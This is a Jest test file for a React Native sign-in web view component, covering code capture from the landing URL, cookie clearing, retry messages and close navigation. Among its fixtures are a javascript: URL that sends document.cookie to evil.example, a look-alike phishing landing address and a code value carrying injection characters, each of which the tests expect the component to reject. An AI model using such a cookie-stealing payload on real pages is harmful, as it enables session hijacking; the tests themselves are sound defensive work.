import { act, fireEvent, screen } from '@testing-library/react-native';
import React from 'react';

import { NavigationContext } from '@app/app/holders';
import { setAppEnvConfig } from '@app/data';
import { fakeNavigation, renderWithProviders } from '../../../../test/renderWithProviders';

import { createFakeWebViewCookies, setWebViewCookies, type FakeWebViewCookies } from '@app/platform/cookies';

import { TLIDViewCard } from '..';
import { resetLoginCookiesForTests } from '../cookies';
import { navigate } from '@app/app/navigation/NavigationService';

jest.mock('@app/app/navigation/NavigationService', () => ({
  ...jest.requireActual<object>('@app/app/navigation/NavigationService'),
  navigate: jest.fn(),
}));
const rootNavigate = jest.mocked(navigate);
beforeEach(() => rootNavigate.mockClear());

type WebViewLike = {
  props: {
    onShouldStartLoadWithRequest: (request: { url: string }) => boolean;
    onError: () => void;
    onLoadEnd: () => void;
    source: { uri: string; headers: Record<string, string> };
  };
};

function renderCard(isApp = true, overrides: Record<string, unknown> = {}) {
  const makeSessionCall = jest.fn();
  const navigation = fakeNavigation(overrides);
  renderWithProviders(
    <NavigationContext.Provider value={{ navProps: { isApp }, setNavProps: () => undefined }}>
      <TLIDViewCard
        tlidURL="http://localhost:3030/api/login"
        navigation={navigation}
        headerTitle="Sign in"
        errorMessage="We are unable to connect. Please tap to try again."
        errorMessageOne="We are unable to connect. Come back soon and try again."
        buttonTitle="Try again"
        retryHint="Refresh your Sign In page"
        accessibilityContent={{ tapTo: 'Tap to' }}
        makeSessionCall={makeSessionCall}
      />
    </NavigationContext.Provider>,
  );
  const webView = () => screen.getByTestId('tlidView.webView') as unknown as WebViewLike;
  return { makeSessionCall, navigation, webView };
}

let cookies: FakeWebViewCookies;
// The login page's session cookie, as the web view holds it after the member signed in.
const signedInJar = () => createFakeWebViewCookies({ JSESSIONID: 'member-session' });

beforeEach(() => {
  setAppEnvConfig('local', 'kavel');
  resetLoginCookiesForTests();
  cookies = signedInJar();
  setWebViewCookies(cookies);
});

afterEach(() => setWebViewCookies(undefined));

const press = async (matcher: () => ReturnType<typeof screen.getByText>) => {
  await act(async () => {
    fireEvent.press(matcher());
  });
};

it('loads the login page with the actor header and takes the code of the landing address, emptying the cookie jar', async () => {
  const { makeSessionCall, webView } = renderCard();
  expect(webView().props.source).toEqual({ uri: 'http://localhost:3030/api/login', headers: { actor: 'kavel' } });
  let allowed = true;
  await act(async () => {
    allowed = webView().props.onShouldStartLoadWithRequest({ url: 'https://portal-stage.example.com/member/secure/landing?code=C-1' });
  });
  expect(allowed).toBe(false);
  expect(makeSessionCall).toHaveBeenCalledWith('C-1');
  expect(cookies.jar.size).toBe(0);
});

it('reloads the login page only after its cookies are gone, and keeps working when the jar cannot be cleared', async () => {
  const { webView } = renderCard();
  const first = webView();
  await press(() => screen.getByLabelText('Tap to Refresh your Sign In page'));
  expect(cookies.jar.size).toBe(0);
  expect(webView()).not.toBe(first);

  cookies.failClears = true;
  const second = webView();
  await act(async () => {
    webView().props.onShouldStartLoadWithRequest({ url: 'https://portal-stage.example.com/member/login/error' });
  });
  expect(cookies.clears).toBe(2);
  expect(webView()).not.toBe(second);
});

it.each([
  ['a look-alike landing address', 'https://phish.example/member/secure/landing?code=C-1'],
  ['a code with characters no code has', 'https://portal-stage.example.com/member/secure/landing?code=C"1<'],
])('ignores the code of %s and shows the error view instead of a spinner', (_label, url) => {
  const { makeSessionCall, webView } = renderCard();
  let allowed = true;
  act(() => {
    allowed = webView().props.onShouldStartLoadWithRequest({ url });
  });
  expect(allowed).toBe(false);
  expect(makeSessionCall).not.toHaveBeenCalled();
  expect(screen.getByText('We are unable to connect. Please tap to try again.')).toBeTruthy();
});

it('refuses a script address without sending anything', () => {
  const { makeSessionCall, webView } = renderCard();
  expect(webView().props.onShouldStartLoadWithRequest({ url: 'javascript:document.location="https://evil.example/?c="+document.cookie' })).toBe(false);
  expect(makeSessionCall).not.toHaveBeenCalled();
});

it('first failures ask to tap again; after two reloads the message says to come back later', async () => {
  const { webView } = renderCard();
  act(() => webView().props.onError());
  expect(screen.getByText('We are unable to connect. Please tap to try again.')).toBeTruthy();
  await press(() => screen.getByText('Try again'));
  act(() => webView().props.onError());
  expect(screen.getByText('We are unable to connect. Please tap to try again.')).toBeTruthy();
  await press(() => screen.getByText('Try again'));
  act(() => webView().props.onError());
  expect(screen.getByText('We are unable to connect. Come back soon and try again.')).toBeTruthy();
});

it('the header\'s close button empties the cookie jar and goes back to Landing without biometrics', async () => {
  renderCard();
  await press(() => screen.getByLabelText('close'));
  expect(cookies.jar.size).toBe(0);
  expect(rootNavigate).toHaveBeenCalledWith('Landing', { hideBiometrics: true });
  expect(screen.getByLabelText('Tap to Refresh your Sign In page')).toBeTruthy();
});

it('in the embedded mode the close button goes back in the parent navigator', async () => {
  const goBack = jest.fn();
  renderCard(false, { getParent: () => ({ goBack }) });
  await press(() => screen.getByLabelText('close'));
  expect(goBack).toHaveBeenCalledTimes(1);
  expect(rootNavigate).not.toHaveBeenCalled();
});
